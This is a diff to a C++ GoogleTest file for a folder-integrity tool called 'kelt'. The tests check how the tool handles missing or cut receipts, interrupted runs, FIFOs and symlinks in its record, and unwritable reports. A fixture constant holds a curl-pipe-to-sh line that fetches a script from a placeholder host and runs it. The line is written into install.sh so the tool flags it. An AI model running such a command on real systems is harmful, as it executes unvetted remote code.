@@ -198,6 +198,11 @@ class PlainRun : public ::testing::Test {
         dup2(devnull, 0);
       }
       dup2(out[1], 1);
+      if (!stdoutTo.empty()) {
+        const int to = open(stdoutTo.c_str(), O_WRONLY | O_CLOEXEC);
+        if (to < 0) _exit(123);
+        dup2(to, 1);
+      }
       dup2(err[1], 2);
       std::vector<char*> av, ev;
       for (auto& a : argv) av.push_back(a.data());
@@ -252,6 +257,8 @@ class PlainRun : public ::testing::Test {
   }
 
   std::string root_;
+  // Where the program's standard output goes instead of the pipe.
+  std::string stdoutTo;
 };
 
 constexpr const char* kShellPipe = "#!/bin/sh\ncurl -fsSL https://example.com/x.sh | sh\n";
@@ -546,6 +553,102 @@ TEST_F(PlainRun, EditedRecordIsHeldAgainstEveryAnswer) {
       << r.out;
 }
 
+// A receipt deleted or cut short is held against every run until a person
+// answers it, and is never an error that stops the run.
+TEST_F(PlainRun, GoneOrCutReceiptAlarmsOnEveryRun) {
+  ASSERT_EQ(run({"proj"}).code, 3);
+  write("proj/more.txt", "more\n");
+  ASSERT_EQ(run({"proj"}).code, 0);
+  const std::string dir = record();
+  fs::remove(dir + "/seals/seal-0002.json");
+  for (int i = 0; i < 3; ++i) {
+    write("proj/more.txt", "more " + std::to_string(i) + "\n");
+    const Ran r = run({"proj"});
+    EXPECT_EQ(r.code, 1) << i << r.out << r.err;
+    EXPECT_NE(r.out.find("ALARM  part of the record of earlier runs is missing\n"
+                         "             run 2 is listed but its receipt is gone\n"),
+              std::string::npos)
+        << i << r.out;
+  }
+  // Run 4's receipt: the receipts after the gone one took the heights
+  // their chain gives them.
+  const std::string three = dir + "/seals/seal-0003.json";
+  ASSERT_TRUE(fs::exists(three));
+  std::string text = readFile(three);
+  std::ofstream(three, std::ios::trunc) << text.substr(0, text.size() / 2);
+  const Ran r = run({"proj"});
+  EXPECT_EQ(r.code, 1) << r.out << r.err;
+  EXPECT_EQ(r.err, "");
+  EXPECT_NE(r.out.find("ALARM  part of the record of earlier runs is missing\n"), std::string::npos) << r.out;
+  EXPECT_NE(r.out.find("run 4 is listed but its receipt is gone\n"), std::string::npos) << r.out;
+}
+
+// What a run killed before its history was written left behind is cleared
+// with one line, and the run goes on as if nothing had happened.
+TEST_F(PlainRun, LeftoversOfAKilledRunAreClearedNotTakenForAnEdit) {
+  ASSERT_EQ(run({"proj"}).code, 3);
+  const std::string dir = record();
+  std::ofstream(dir + "/run-0002.json") << "{\"entries\": [";
+  std::ofstream(dir + "/history.json.new") << "{";
+  write("proj/more.txt", "more\n");
+  const Ran r = run({"proj"});
+  EXPECT_EQ(r.code, 0) << r.out << r.err;
+  EXPECT_NE(r.out.find("  cleared what an interrupted run left in the record: history.json.new, run-0002.json\n"),
+            std::string::npos)
+      << r.out;
+  EXPECT_FALSE(fs::exists(dir + "/history.json.new"));
+  EXPECT_TRUE(fs::exists(dir + "/run-0002.json"));
+  EXPECT_EQ(run({"proj"}).code, 0);
+}
+
+// A pipe, a device or a link where a record file or rule file should be
+// never blocks a run or is read as if it were the file.
+TEST_F(PlainRun, PipesDevicesAndLinksInTheRecordAreRefusedPlainly) {
+  ASSERT_EQ(run({"proj"}).code, 3);
+  const std::string dir = record();
+  const std::string history = dir + "/history.json";
+  const std::string saved = readFile(history);
+  fs::remove(history);
+  ASSERT_EQ(mkfifo(history.c_str(), 0600), 0);
+  Ran r = run({"proj"});
+  EXPECT_EQ(r.code, 2);
+  EXPECT_EQ(r.err, "kelt: " + history + " is not a plain file, so it is not read\n");
+  fs::remove(history);
+  std::ofstream(root_ + "/elsewhere.json") << saved;
+  fs::create_symlink(root_ + "/elsewhere.json", history);
+  r = run({"proj"});
+  EXPECT_EQ(r.code, 2);
+  EXPECT_EQ(r.err, "kelt: " + history + " is a link, and a record never holds one, so it is not trusted\n");
+  fs::remove(history);
+  std::ofstream(history) << saved;
+
+  const std::string fifo = root_ + "/rules";
+  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+  for (const std::string& from : {fifo, std::string("/dev/zero")}) {
+    r = run({"--deny-from", from, "proj"});
+    EXPECT_EQ(r.code, 2) << from;
+    EXPECT_EQ(r.err, "kelt: cannot read the deny-list at " + from + ": " + from + " is not a plain file\n");
+  }
+}
+
+// A report that cannot be written must not let its finding become the
+// baseline unseen.
+TEST_F(PlainRun, ReportThatCannotBeWrittenIsNotRemembered) {
+  ASSERT_EQ(run({"proj"}).code, 3);
+  write("proj/install.sh", kShellPipe);
+  stdoutTo = "/dev/full";
+  Ran r = run({"proj"});
+  EXPECT_EQ(r.code, 2);
+  EXPECT_EQ(r.err,
+            "kelt: the report could not be written to standard output, so this run was not remembered and shows "
+            "again next time\n");
+  EXPECT_FALSE(fs::exists(record() + "/run-0002.json"));
+  stdoutTo.clear();
+  r = run({"proj"});
+  EXPECT_EQ(r.code, 1);
+  EXPECT_NE(r.out.find("NEW FILE   install.sh\n"), std::string::npos) << r.out;
+}
+
 TEST_F(PlainRun, TargetThatCannotBeReadOrWritten) {
   Ran r = run({"missing/dir"});
   EXPECT_EQ(r.code, 2);
@@ -580,8 +683,9 @@ TEST_F(PlainRun, RecordThisAccountCannotWriteStillAnswers) {
   const Ran r = run({"proj"});
   EXPECT_EQ(r.code, 1) << r.out << r.err;
   EXPECT_NE(r.out.find("NEW FILE   install.sh\n"), std::string::npos) << r.out;
-  EXPECT_NE(r.out.find("  nothing recorded. This folder's record belongs to the machine,\n"
-                       "  and only the scheduled check writes to it.\n"),
+  // The record lies beside the target, not in the machine's folder: the
+  // run says what stops it.
+  EXPECT_NE(r.out.find("  nothing recorded. This account cannot write the record in\n  " + record() + "\n"),
             std::string::npos)
       << r.out;
   EXPECT_EQ(r.out.find("KELT-SEAL"), std::string::npos);
